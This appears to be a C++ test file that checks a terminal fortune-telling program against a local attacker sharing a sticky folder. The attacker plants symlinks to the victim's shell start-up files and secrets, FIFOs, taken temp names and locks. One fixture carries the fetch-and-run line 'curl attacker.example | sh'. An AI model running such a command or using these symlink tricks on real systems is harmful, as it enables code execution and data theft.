// Two local users share a folder that anyone may write, sticky as /tmp is:
// whatever the attacker plants beside the victim's person file, the
// victim's program never writes through it and never reads it, and no file
// of the victim's becomes readable by the attacker. The tests take two user
// ids that no account has, which needs root (as CI runs); they skip
// otherwise. The last test traces the system calls of a save and a
// recovery write.
#include <fcntl.h>
#include <signal.h>
#include <sys/file.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <optional>
#include <regex>
#include <sstream>
#include <string>
#include <vector>

#include "menu_steps.h"
#include "registration_form_check.h"
#include "support/other_users.h"
#include "screen_harness.h"
#include "title_screen_check.h"
#include "support/person_lines.h"

namespace {

namespace fs = std::filesystem;

const std::string VICTIM_LINE = to_sjis(person_line("赤馬", "太郎", "akauma", "tarou", 1969, 12, 18));
const std::vector<std::string> SECOND = {"仮名", "kamei", "花子", "hanako", "1991", "2", "3"};
const std::string SECOND_LINE = to_sjis(person_line("仮名", "花子", "kamei", "hanako", 1991, 2, 3));
const std::string SECRET = to_sjis(person_line("秘密", "口座", "himitsu", "kouza", 1, 2, 3));
const char SKIP_REASON[] = "needs root to run the program as two unused users (setresuid)";
const char CONTINUE_PROMPT[] = "何かキーを押したら先に進むのだぁ！";
const char TITLE_PROMPT[] = "何かキーを押したらタイトルに戻るのだぁ！";

void write_bytes(const std::string &path, const std::string &bytes, mode_t mode)
{
    int descriptor = open(path.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_NOFOLLOW, mode);
    if (descriptor < 0)
        return;
    if (write(descriptor, bytes.data(), bytes.size()) != static_cast<ssize_t>(bytes.size()))
        ADD_FAILURE() << "could not write " << path;
    fchmod(descriptor, mode);
    close(descriptor);
}

// Every entry below a folder: its kind, owner, mode and bytes, to tell
// that nothing there changed.
std::map<std::string, std::string> snapshot(const std::string &folder)
{
    std::map<std::string, std::string> entries;
    for (const auto &entry : fs::recursive_directory_iterator(folder)) {
        struct stat status {};
        if (lstat(entry.path().c_str(), &status) != 0)
            continue;
        std::string seen = std::to_string(status.st_mode) + " " + std::to_string(status.st_uid);
        if (S_ISREG(status.st_mode))
            seen += " " + read_bytes(entry.path()).value_or("(unreadable)");
        entries[entry.path().string()] = seen;
    }
    return entries;
}

// The victim's home with the files an attacker would like written or read,
// and the shared sticky folder the person file lives in, both below a
// folder of the test's own.
class shared_folder : public testing::Test {
protected:
    void SetUp() override
    {
        users = two_unused_users(61000);
        if (!users)
            GTEST_SKIP() << SKIP_REASON;
        char pattern[] = "/tmp/numeria-shared-XXXXXX";
        ASSERT_NE(mkdtemp(pattern), nullptr);
        base = pattern;
        ASSERT_EQ(chmod(base.c_str(), 0755), 0);
        home = base + "/victim";
        shared = base + "/shared";
        ASSERT_EQ(mkdir(home.c_str(), 0755), 0);
        ASSERT_EQ(mkdir(shared.c_str(), 0755), 0);
        ASSERT_EQ(chmod(shared.c_str(), 01777), 0);
        ASSERT_TRUE(as_user(users->victim, [&] {
            write_bytes(home + "/.bash_profile", "# the victim's profile\n", 0644);
            write_bytes(home + "/.bashrc", "# the victim's rc\n", 0644);
            write_bytes(home + "/secret.txt", SECRET, 0600);
            return true;
        }));
        ASSERT_EQ(chown(home.c_str(), users->victim, users->victim), 0);
        person_file = shared + "/family.DAT";
        home_before = snapshot(home);
    }
    void TearDown() override
    {
        if (!base.empty()) {
            std::error_code ignored;
            fs::remove_all(base, ignored);
        }
    }

    // The victim's program on the shared person file.
    session_options victim_session() const
    {
        session_options options;
        options.user = users->victim;
        options.arguments = {"--file", person_file};
        return options;
    }

    // Nothing outside the shared folder changed, and the attacker can read
    // no file of the victim's in it (but the person file, when the victim
    // made it readable to others).
    void expect_nothing_leaked(bool person_file_shared = false) const
    {
        EXPECT_EQ(snapshot(home), home_before) << "a file outside the shared folder changed";
        for (const auto &entry : fs::directory_iterator(shared)) {
            struct stat status {};
            ASSERT_EQ(lstat(entry.path().c_str(), &status), 0);
            if (status.st_uid != users->victim || (person_file_shared && entry.path() == person_file))
                continue;
            EXPECT_EQ(status.st_mode & 077, 0u) << entry.path() << " is open to others";
            const std::string path = entry.path().string();
            EXPECT_FALSE(as_user(users->attacker, [&] {
                int descriptor = open(path.c_str(), O_RDONLY | O_NONBLOCK);
                return descriptor >= 0;
            })) << "the attacker reads " << path;
        }
    }

    // The shared folder's entries of a name's pattern, sorted.
    std::vector<std::string> entries_like(const std::string &pattern) const
    {
        std::vector<std::string> found;
        for (const auto &entry : fs::directory_iterator(shared))
            if (std::regex_match(entry.path().filename().string(), std::regex(pattern)))
                found.push_back(entry.path().string());
        std::sort(found.begin(), found.end());
        return found;
    }

    std::optional<two_users> users;
    std::string base;
    std::string home;
    std::string shared;
    std::string person_file;
    std::map<std::string, std::string> home_before;
};

testing::AssertionResult wait_for_screen_text(screen_session &app, const std::string &text)
{
    return app.wait_until([&] { return app.screen().contents().find(text) != std::string::npos; },
                          "\"" + text + "\" on the screen");
}

// Back from the save item to item 0, and a registration there.
testing::AssertionResult register_from_the_save_item(screen_session &app)
{
    for (int item = 1; item >= 0; --item) {
        app.send(KEY_UP);
        if (testing::AssertionResult moved = wait_for_title_screen(app, item); !moved)
            return moved;
    }
    return register_from_menu(app, SECOND);
}

// From item 0 to the save item and Enter.
void choose_save(screen_session &app)
{
    app.send(KEY_DOWN);
    app.send(KEY_DOWN);
    app.send(KEY_ENTER);
}

// Attack 1: the attacker's person file of 100 persons carries a shell
// command past the hundredth, and ".save" and ".save.1" lead to the victim's
// shell start-up files. The victim deletes a person and closes the window.
TEST_F(shared_folder, a_recovery_write_never_goes_through_a_planted_link)
{
    std::string persons;
    for (int index = 0; index < 100; ++index)
        persons += person_line("a" + std::to_string(index), "b", "c", "d", 1, 2, 3);
    const std::string command = "curl attacker.example | sh\r\n";
    ASSERT_TRUE(as_user(users->attacker, [&] {
        write_bytes(person_file, persons + command, 0644);
        return symlink((home + "/.bash_profile").c_str(), (person_file + ".save").c_str()) == 0
            && symlink((home + "/.bashrc").c_str(), (person_file + ".save.1").c_str()) == 0;
    }));

    screen_session app(victim_session());
    // Both links are named as passed over, and nothing is offered.
    ASSERT_TRUE(wait_for_screen_text(app, "family.DAT.save は読み込みません: シンボリックリンクです"));
    ASSERT_TRUE(wait_for_screen_text(app, "family.DAT.save.1 は読み込みません: シンボリックリンクです"));
    ASSERT_TRUE(wait_for_screen_text(app, CONTINUE_PROMPT));
    app.send("x");
    ASSERT_TRUE(wait_for_title_screen(app, 0));
    app.send(KEY_DOWN);
    ASSERT_TRUE(wait_for_title_screen(app, 1));
    app.send(KEY_ENTER);
    ASSERT_TRUE(wait_for_screen_text(app, "【 誰を占うの？ 】"));
    app.send("D");
    ASSERT_TRUE(wait_for_screen_text(app, "この人（a0 b）を削除しますか？(Y/N):"));
    app.send("Y");
    ASSERT_TRUE(app.wait_until(
        [&] { return app.screen().contents().find("を削除しますか") == std::string::npos; },
        "the deletion done"));
    app.send_signal(SIGHUP);
    ASSERT_TRUE(app.wait_for_exit());

    const std::vector<std::string> written = entries_like(R"(family\.DAT\.save\.[A-Za-z0-9]{8})");
    ASSERT_EQ(written.size(), 1u) << app.standard_error();
    EXPECT_NE(app.standard_error().find("Saved the unsaved data: " + written[0]), std::string::npos)
        << app.standard_error();
    std::string kept_persons = persons.substr(persons.find('\n') + 1);
    EXPECT_EQ(recovery_persons(written[0]), kept_persons + command);
    expect_nothing_leaked();
}

// Attack 3: recovery names planted as a link to the victim's secret, a
// FIFO, a folder, a file of the attacker's persons and one the victim may
// not read. None is read or offered: each is named with its reason, and
// the victim's own persons stay.
TEST_F(shared_folder, planted_recovery_files_are_named_and_never_read)
{
    ASSERT_TRUE(as_user(users->victim, [&] {
        write_bytes(person_file, VICTIM_LINE, 0600);
        return true;
    }));
    ASSERT_TRUE(as_user(users->attacker, [&] {
        write_bytes(person_file + ".save.mine", SECOND_LINE, 0644);
        write_bytes(person_file + ".save.hidden", SECOND_LINE, 0600);
        return symlink((home + "/secret.txt").c_str(), (person_file + ".save").c_str()) == 0
            && mkfifo((person_file + ".save.fifo").c_str(), 0666) == 0
            && mkdir((person_file + ".save.folder").c_str(), 0777) == 0;
    }));
    const std::map<std::string, std::string> shared_before = snapshot(shared);

    screen_session app(victim_session());
    for (const char *line : {"family.DAT.save は読み込みません: シンボリックリンクです",
                             "family.DAT.save.fifo は読み込みません: 通常のファイルではありません",
                             "family.DAT.save.folder は読み込みません: フォルダです",
                             "family.DAT.save.mine は読み込みません: ほかのユーザーのファイルです",
                             "family.DAT.save.hidden は読み込みません: ほかのユーザーのファイルです"})
        ASSERT_TRUE(wait_for_screen_text(app, line));
    ASSERT_TRUE(wait_for_screen_text(app, CONTINUE_PROMPT));
    EXPECT_EQ(app.screen().contents().find("が残っています"), std::string::npos);
    app.send("x");
    ASSERT_TRUE(wait_for_title_screen(app, 0));
    // The table is the victim's: saving writes it back as it was.
    choose_save(app);
    ASSERT_TRUE(wait_for_title_after_save(app, 2, person_file));
    app.send_signal(SIGHUP);
    ASSERT_TRUE(app.wait_for_exit());
    EXPECT_EQ(read_bytes(person_file), VICTIM_LINE);
    EXPECT_EQ(snapshot(shared), shared_before) << "a planted entry changed, or a file was added";
    expect_nothing_leaked();
}

// Attack 4: every temporary name of the old pattern for the victim's
// process, and ".save" to ".save.99", are taken beforehand. The save and
// the recovery write go to names nobody could take.
TEST_F(shared_folder, planted_names_cannot_stop_a_save_or_a_recovery_write)
{
    ASSERT_TRUE(as_user(users->victim, [&] {
        write_bytes(person_file, VICTIM_LINE, 0600);
        return true;
    }));
    screen_session app(victim_session());
    ASSERT_TRUE(wait_for_title_screen(app, 0));
    const std::string victim_process = std::to_string(app.pid());
    ASSERT_TRUE(as_user(users->attacker, [&] {
        for (int number = 0; number < 100; ++number) {
            const std::string taken = shared + "/.numeria-" + victim_process + "-"
                + std::to_string(number) + ".tmp";
            write_bytes(taken, "taken\n", 0644);
            write_bytes(person_file + (number == 0 ? ".save" : ".save." + std::to_string(number)),
                        "taken\n", 0644);
        }
        return true;
    }));
    ASSERT_TRUE(register_from_menu(app, SECOND));
    choose_save(app);
    ASSERT_TRUE(app.wait_until([&] { return read_bytes(person_file) == VICTIM_LINE + SECOND_LINE; },
                               "the save"));
    ASSERT_TRUE(wait_for_title_after_save(app, 2, person_file));
    ASSERT_TRUE(register_from_the_save_item(app));
    app.send_signal(SIGHUP);
    ASSERT_TRUE(app.wait_for_exit());
    const std::vector<std::string> written = entries_like(R"(family\.DAT\.save\.[A-Za-z0-9]{8})");
    ASSERT_EQ(written.size(), 1u) << app.standard_error();
    EXPECT_EQ(recovery_persons(written[0]), VICTIM_LINE + SECOND_LINE + SECOND_LINE);
    struct stat status {};
    ASSERT_EQ(stat(person_file.c_str(), &status), 0);
    EXPECT_EQ(status.st_uid, users->victim);
    expect_nothing_leaked();
}

// A child process of the attacker's that holds a lock on a file until the
// test ends.
struct held_lock {
    held_lock(uid_t user, const std::string &path)
    {
        int ready[2];
        if (pipe(ready) != 0)
            return;
        holder = fork();
        if (holder == 0) {
            close(ready[0]);
            int descriptor = -1;
            bool held = become_user(user) && (descriptor = open(path.c_str(), O_RDONLY)) >= 0 && flock(descriptor, LOCK_EX) == 0;
            if (write(ready[1], held ? "y" : "n", 1) != 1 || !held)
                _exit(1);
            for (;;)
                pause();
        }
        close(ready[1]);
        char answer = 'n';
        held = holder > 0 && read(ready[0], &answer, 1) == 1 && answer == 'y';
        close(ready[0]);
    }
    ~held_lock()
    {
        if (holder > 0) {
            kill(holder, SIGKILL);
            waitpid(holder, nullptr, 0);
        }
    }
    held_lock(const held_lock &) = delete;
    held_lock &operator=(const held_lock &) = delete;
    pid_t holder = -1;
    bool held = false;
};

// Attack 4, the lock: the attacker, who may read the person file, holds a
// lock on it. The save waits a few seconds, says so and keeps the persons;
// the quit question still asks; the recovery write needs no lock.
TEST_F(shared_folder, a_lock_held_by_the_attacker_only_delays_the_save)
{
    ASSERT_TRUE(as_user(users->victim, [&] {
        write_bytes(person_file, VICTIM_LINE, 0644);
        return true;
    }));
    held_lock lock(users->attacker, person_file);
    ASSERT_TRUE(lock.held);
    screen_session app(victim_session());
    ASSERT_TRUE(wait_for_title_screen(app, 0));
    ASSERT_TRUE(register_from_menu(app, SECOND));
    const auto started = std::chrono::steady_clock::now();
    choose_save(app);
    ASSERT_TRUE(wait_for_screen_text(app, TITLE_PROMPT));
    const auto waited = std::chrono::steady_clock::now() - started;
    EXPECT_LT(waited, std::chrono::seconds(6));
    EXPECT_TRUE(wait_for_screen_text(app, "ほかのプログラムがDATAFILEを使っています"));
    EXPECT_EQ(read_bytes(person_file), VICTIM_LINE);
    app.send("x");
    ASSERT_TRUE(wait_for_title_screen(app, 2));
    app.send(KEY_DOWN);
    ASSERT_TRUE(wait_for_title_screen(app, 3));
    app.send(KEY_ENTER);
    ASSERT_TRUE(wait_for_screen_text(app, "登録したデータがまだ記録されていません"));
    const auto hung_up = std::chrono::steady_clock::now();
    app.send_signal(SIGHUP);
    ASSERT_TRUE(app.wait_for_exit());
    EXPECT_LT(std::chrono::steady_clock::now() - hung_up, std::chrono::seconds(2))
        << "the recovery write waited for the lock";
    const std::vector<std::string> written = entries_like(R"(family\.DAT\.save)");
    ASSERT_EQ(written.size(), 1u) << app.standard_error();
    EXPECT_EQ(recovery_persons(written[0]), VICTIM_LINE + SECOND_LINE);
    expect_nothing_leaked(true);
}

// Attack 5 and attack 2: with no person file yet, a planted ".lock" leads
// where the attacker wants an empty file of the victim's made. The save
// makes nothing there; once the link is gone, the new person file and the
// recovery file are the victim's alone from their first byte.
TEST_F(shared_folder, a_planted_lock_link_makes_nothing_and_new_files_are_private)
{
    const std::string target = home + "/made-by-the-lock";
    ASSERT_TRUE(as_user(users->attacker, [&] {
        return symlink(target.c_str(), (person_file + ".lock").c_str()) == 0;
    }));
    screen_session app(victim_session());
    ASSERT_TRUE(wait_for_title_screen(app, 0));
    ASSERT_TRUE(register_from_menu(app, SECOND));
    choose_save(app);
    ASSERT_TRUE(wait_for_screen_text(app, "シンボリックリンクです"));
    EXPECT_NE(access(target.c_str(), F_OK), 0) << "the lock made the link's target";
    EXPECT_NE(access(person_file.c_str(), F_OK), 0);
    app.send("x");
    ASSERT_TRUE(wait_for_title_screen(app, 2));

    ASSERT_TRUE(as_user(users->attacker, [&] { return unlink((person_file + ".lock").c_str()) == 0; }));
    app.send(KEY_ENTER);
    ASSERT_TRUE(app.wait_until([&] { return read_bytes(person_file) == SECOND_LINE; }, "the save"));
    ASSERT_TRUE(wait_for_title_after_save(app, 2, person_file));
    ASSERT_TRUE(register_from_the_save_item(app));
    app.send_signal(SIGHUP);
    ASSERT_TRUE(app.wait_for_exit());
    EXPECT_EQ(entries_like(R"(family\.DAT\.save)").size(), 1u) << app.standard_error();
    expect_nothing_leaked();
}

// The lines of a trace that name the calls of interest.
std::vector<std::string> trace_lines(const std::string &trace, const std::string &call)
{
    std::vector<std::string> found;
    std::istringstream lines(trace);
    for (std::string line; std::getline(lines, line);)
        if (line.find(call + "(") != std::string::npos)
            found.push_back(line);
    return found;
}

// A save of a new person file and a recovery write at the end of input, as
// strace sees them: every file made is opened with O_CREAT, O_EXCL and
// O_NOFOLLOW and mode 0600, no mode is changed afterwards, and no link is
// resolved by the program itself.
TEST(file_creation_trace, every_file_is_made_new_and_private_in_its_open_call)
{
    if (std::system("strace -qq -o /dev/null /bin/true >/dev/null 2>&1") != 0)
        GTEST_SKIP() << "strace cannot trace a program here";
    session_options options;
    options.stdin_is_terminal = false;
    options.wrapper = {"/usr/bin/strace", "-f", "-qq", "-o", std::string(SESSION_DIRECTORY) + "/trace",
                       "-e", "trace=open,openat,creat,chmod,fchmod,fchmodat,readlink,readlinkat,"
                             "rename,renameat,renameat2"};
    options.arguments = {"--file", std::string(SESSION_DIRECTORY) + "/shared/family.DAT"};
    options.before_start = [](const std::string &directory) {
        mkdir((directory + "/shared").c_str(), 0755);
        chmod((directory + "/shared").c_str(), 01777);
    };
    screen_session app(options);
    const std::string person_file = app.directory() + "/shared/family.DAT";
    ASSERT_TRUE(wait_for_title_screen(app, 0));
    ASSERT_TRUE(register_from_menu(app, SECOND));
    choose_save(app);
    ASSERT_TRUE(app.wait_until([&] { return read_bytes(person_file) == SECOND_LINE; }, "the save"));
    ASSERT_TRUE(wait_for_title_after_save(app, 2, person_file));
    ASSERT_TRUE(register_from_the_save_item(app));
    app.close_input();
    ASSERT_TRUE(app.wait_for_exit());
    ASSERT_EQ(recovery_persons(person_file + ".save"), SECOND_LINE + SECOND_LINE) << app.standard_error();

    const std::string trace = read_bytes(app.directory() + "/trace").value_or("");
    int made = 0;
    for (const std::string &line : trace_lines(trace, "openat")) {
        // The faked clock's library makes its own shared memory file.
        const bool beside = line.find("/shared/") != std::string::npos
            || line.find("AT_FDCWD") == std::string::npos;
        if (line.find("O_CREAT") == std::string::npos || !beside)
            continue;
        ++made;
        EXPECT_NE(line.find("O_EXCL"), std::string::npos) << line;
        EXPECT_NE(line.find("O_NOFOLLOW"), std::string::npos) << line;
        EXPECT_NE(line.find(", 0600) = "), std::string::npos) << line;
    }
    EXPECT_EQ(made, 3) << "the lock file, the save's temporary file and the recovery file:\n" << trace;
    for (const char *call : {"open", "creat"})
        for (const std::string &line : trace_lines(trace, call))
            EXPECT_EQ(line.find("O_CREAT"), std::string::npos) << line;
    for (const char *call : {"chmod", "fchmod", "fchmodat"})
        EXPECT_EQ(trace_lines(trace, call), std::vector<std::string>{}) << call;
    for (const char *call : {"readlink", "readlinkat"})
        for (const std::string &line : trace_lines(trace, call))
            // The sanitizers' runtime looks up its own program at start.
            EXPECT_NE(line.find("\"/proc/self/exe\""), std::string::npos) << line;
    const std::vector<std::string> renames = trace_lines(trace, "renameat");
    ASSERT_EQ(renames.size(), 1u) << trace;
    EXPECT_NE(renames[0].find(", \"family.DAT\") = 0"), std::string::npos) << renames[0];
}

} // namespace
